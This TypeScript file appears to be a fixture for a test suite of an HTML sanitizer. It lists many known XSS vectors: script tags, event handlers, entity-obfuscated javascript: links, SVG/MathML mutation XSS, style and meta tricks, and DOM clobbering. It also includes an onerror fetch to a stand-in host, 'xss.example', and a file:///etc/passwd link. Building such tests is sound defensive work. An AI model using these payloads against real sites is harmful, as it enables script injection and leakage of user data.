/**
 * Known ways of getting script, styles or foreign documents through an HTML cleaner, written here from the
 * well-known public categories: script tags, event handlers, hidden URL schemes (mixed case, entities,
 * whitespace and control characters), frames and plug-ins, SVG and MathML, mutation XSS through parser
 * namespace confusion, forms, styles, `<base>`/`<meta>`, and DOM clobbering. Every payload calls `alert` or
 * sets `window.__xss`; `keep` is text of the vector that must still be shown.
 */
export interface XssVector {
  readonly name: string;
  readonly html: string;
  readonly keep?: string;
}

export const xssVectors: readonly XssVector[] = [
  // Script elements
  { name: 'script tag', html: '<p>前</p><script>alert(1)</script><p>後</p>', keep: '前後' },
  {
    name: 'upper-case script with source',
    html: '<SCRIPT SRC=https://xss.example/x.js></SCRIPT>ok',
    keep: 'ok',
  },
  { name: 'script split by a nested script', html: '<scr<script>ipt>alert(1)</scr</script>ipt>' },
  { name: 'script with a slash attribute', html: '<script/xss src="https://xss.example/x.js"></script>' },
  { name: 'double open bracket', html: '<<SCRIPT>alert(1);//<</SCRIPT>' },
  {
    name: 'script inside a template',
    html: '<template><script>alert(1)</script></template>內容',
    keep: '內容',
  },
  { name: 'script in a comment trick', html: '<!--<img src=x onerror=alert(1)>-->文字', keep: '文字' },
  { name: 'CDATA trick', html: '<![CDATA[><img src=x onerror=alert(1)>]]>' },
  { name: 'quotes closing an attribute', html: '<IMG """><SCRIPT>alert(1)</SCRIPT>">' },

  // Event handlers
  { name: 'img onerror', html: '<img src=x onerror=alert(1)>' },
  { name: 'img onerror with a flag', html: '<img src="https://img.example/a.png" onerror="window.__xss=1">' },
  { name: 'slashes instead of spaces', html: '<img/src="https://img.example/a.png"/onerror=alert(1)>' },
  { name: 'tab before the equals sign', html: '<img src="https://img.example/a.png" onerror\t=alert(1)>' },
  { name: 'back-tick attribute', html: '<img src=`x`onerror=alert(1)>' },
  { name: 'body onload', html: '<body onload=alert(1)>身體</body>', keep: '身體' },
  { name: 'mouse over', html: '<div onmouseover="alert(1)">移過</div>', keep: '移過' },
  {
    name: 'click on a good link',
    html: '<a href="https://ok.example/" onclick="window.__xss=1">連結</a>',
    keep: '連結',
  },
  { name: 'upper-case handler', html: '<p ONCLICK=alert(1)>段落</p>', keep: '段落' },
  {
    name: 'details ontoggle',
    html: '<details open ontoggle=alert(1)><summary>摘要</summary></details>',
    keep: '摘要',
  },
  { name: 'video source onerror', html: '<video><source onerror="alert(1)"></video>' },
  { name: 'autofocus input', html: '<input autofocus onfocus=alert(1)>' },
  { name: 'marquee onstart', html: '<marquee onstart=alert(1)>跑馬燈</marquee>', keep: '跑馬燈' },
  { name: 'unknown element with a handler', html: '<xss onafterscriptexecute=alert(1)>x</xss>' },
  { name: 'animation handler', html: '<p style="animation-name:x" onanimationstart=alert(1)>a</p>' },
  {
    name: 'handler with entity-encoded code',
    html: '<img src=x onerror="&#97;&#108;&#101;&#114;&#116;(1)">',
  },

  // Hidden schemes in links
  { name: 'javascript link', html: '<a href="javascript:alert(1)">點我</a>', keep: '點我' },
  { name: 'mixed-case scheme', html: '<a href="jAvAsCrIpT:alert(1)">x</a>' },
  {
    name: 'decimal entities',
    html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  },
  {
    name: 'long decimal entities without semicolons',
    html: '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)">x</a>',
  },
  {
    name: 'hex entities',
    html: '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">x</a>',
  },
  { name: 'tab inside the scheme', html: '<a href="jav\tascript:alert(1)">x</a>' },
  { name: 'encoded tab inside the scheme', html: '<a href="jav&#x09;ascript:alert(1)">x</a>' },
  { name: 'encoded newline inside the scheme', html: '<a href="jav&#x0A;ascript:alert(1)">x</a>' },
  { name: 'leading space and control character', html: '<a href=" &#14;  javascript:alert(1)">x</a>' },
  { name: 'vertical tab before the scheme', html: '<a href="\u000bjavascript:alert(1)">x</a>' },
  { name: 'vbscript', html: '<a href="vbscript:msgbox(1)">x</a>' },
  {
    name: 'data html link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  },
  { name: 'picture data as a link', html: '<a href="data:image/png;base64,iVBORw0KGgo=">x</a>' },
  { name: 'file link', html: '<a href="file:///etc/passwd">x</a>' },
  { name: 'blob link', html: '<a href="blob:https://ok.example/1">x</a>' },
  {
    name: 'area with javascript',
    html: '<map name="m"><area href="javascript:alert(1)" shape="rect" coords="0,0,9,9"></map>',
  },

  // Hidden schemes in pictures
  { name: 'javascript picture', html: '<img src="javascript:alert(1)">' },
  { name: 'mixed-case picture scheme', html: '<img src=JaVaScRiPt:alert(1)>' },
  { name: 'html data picture', html: '<img src="data:text/html,<script>alert(1)</script>">' },
  { name: 'srcset', html: '<img src="https://img.example/a.png" srcset="javascript:alert(1) 1x">' },
  {
    name: 'table background',
    html: '<table background="javascript:alert(1)"><tr><td>格</td></tr></table>',
    keep: '格',
  },
  { name: 'input image', html: '<input type="image" src="javascript:alert(1)">' },

  // Frames and plug-ins
  { name: 'iframe javascript', html: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'iframe srcdoc', html: '<iframe srcdoc="<script>alert(1)</script>"></iframe>' },
  { name: 'object data', html: '<object data="javascript:alert(1)"></object>' },
  { name: 'embed', html: '<embed src="data:text/html,<script>alert(1)</script>">' },
  { name: 'frameset', html: '<frameset><frame src="javascript:alert(1)"></frameset>' },
  { name: 'applet', html: '<applet code="javascript:alert(1)"></applet>' },

  // SVG and MathML
  { name: 'svg onload', html: '<svg onload=alert(1)>' },
  { name: 'svg script', html: '<svg><script>alert(1)</script></svg>' },
  {
    name: 'svg link',
    html: '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
  },
  { name: 'svg animate', html: '<svg><animate onbegin=alert(1) attributeName=x dur=1s></svg>' },
  {
    name: 'svg set href',
    html: '<svg><a><set attributeName="href" to="javascript:alert(1)"/><text>x</text></a></svg>',
  },
  { name: 'mathml link', html: '<math><mi xlink:href="javascript:alert(1)">x</mi></math>' },

  // Mutation XSS through namespace confusion
  { name: 'mglyph in a math table', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>' },
  { name: 'svg closing p into style', html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">' },
  {
    name: 'nested forms with math',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  },
  {
    name: 'headings in math and svg',
    html: '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1>',
  },
  { name: 'noscript title', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">' },
  {
    name: 'title in attribute text',
    html: '<p title="&lt;img src=x onerror=alert(1)&gt;">安全</p>',
    keep: '安全',
  },
  { name: 'textarea breakout', html: '<textarea><img src=x onerror=alert(1)></textarea>' },

  // Forms
  {
    name: 'form action',
    html: '<form action="javascript:alert(1)"><button>送出</button></form>',
    keep: '送出',
  },
  { name: 'button formaction', html: '<form><button formaction=javascript:alert(1)>X</button></form>' },
  { name: 'isindex', html: '<isindex action=javascript:alert(1) type=image>' },
  { name: 'select and option', html: '<select><option>選項</option></select>' },

  // Styles
  { name: 'style element', html: '<style>body{background:url("javascript:alert(1)")}</style>字', keep: '字' },
  {
    name: 'style attribute url',
    html: '<div style="background-image:url(javascript:alert(1))">背景</div>',
    keep: '背景',
  },
  { name: 'style expression', html: '<div style="width: expression(alert(1))">寬</div>', keep: '寬' },
  {
    name: 'full-screen overlay',
    html: '<p style="position:fixed;inset:0;z-index:99999">蓋住</p>',
    keep: '蓋住',
  },
  { name: 'external stylesheet', html: '<link rel=stylesheet href="https://xss.example/x.css">' },

  // Base, meta and clobbering
  { name: 'base href', html: '<base href="javascript:alert(1)//"><a href="/x">x</a>' },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
  { name: 'meta set-cookie', html: '<meta http-equiv="set-cookie" content="a=b">' },
  { name: 'clobbering id', html: '<a id="root" href="https://ok.example/">根</a>', keep: '根' },
  {
    name: 'clobbering name',
    html: '<img name="cookie" src="https://img.example/a.png"><form name="body"></form>',
  },
  { name: 'borrowed app class', html: '<div class="MuiBackdrop-root">假遮罩</div>', keep: '假遮罩' },
  {
    name: 'link target and opener',
    html: '<a href="https://ok.example/" target="_top" rel="opener" ping="https://xss.example/">t</a>',
  },

  // Calling home: none of these may make the browser ask the payload's host for anything
  { name: 'handler calling home', html: '<img src=x onerror="fetch(\'https://xss.example:4444/leak\')">' },
  { name: 'prefetch link', html: '<link rel=prefetch href="https://xss.example:4444/prefetch">' },
  {
    name: 'meta refresh away',
    html: '<meta http-equiv="refresh" content="0;url=https://xss.example:4444/">',
  },
  { name: 'frame of another site', html: '<iframe src="https://xss.example:4444/frame"></iframe>' },
  { name: 'video poster', html: '<video poster="https://xss.example:4444/poster.png"></video>' },
  { name: 'svg image', html: '<svg><image href="https://xss.example:4444/svg.png"/></svg>' },
  {
    name: 'style import',
    html: '<style>@import url(https://xss.example:4444/x.css)</style><p>樣式</p>',
    keep: '樣式',
  },
  { name: 'body background', html: '<body background="https://xss.example:4444/bg.png">' },

  // Plain text that looks like markup
  {
    name: 'escaped markup',
    html: '&lt;script&gt;alert(1)&lt;/script&gt;',
    keep: '<script>alert(1)</script>',
  },
];
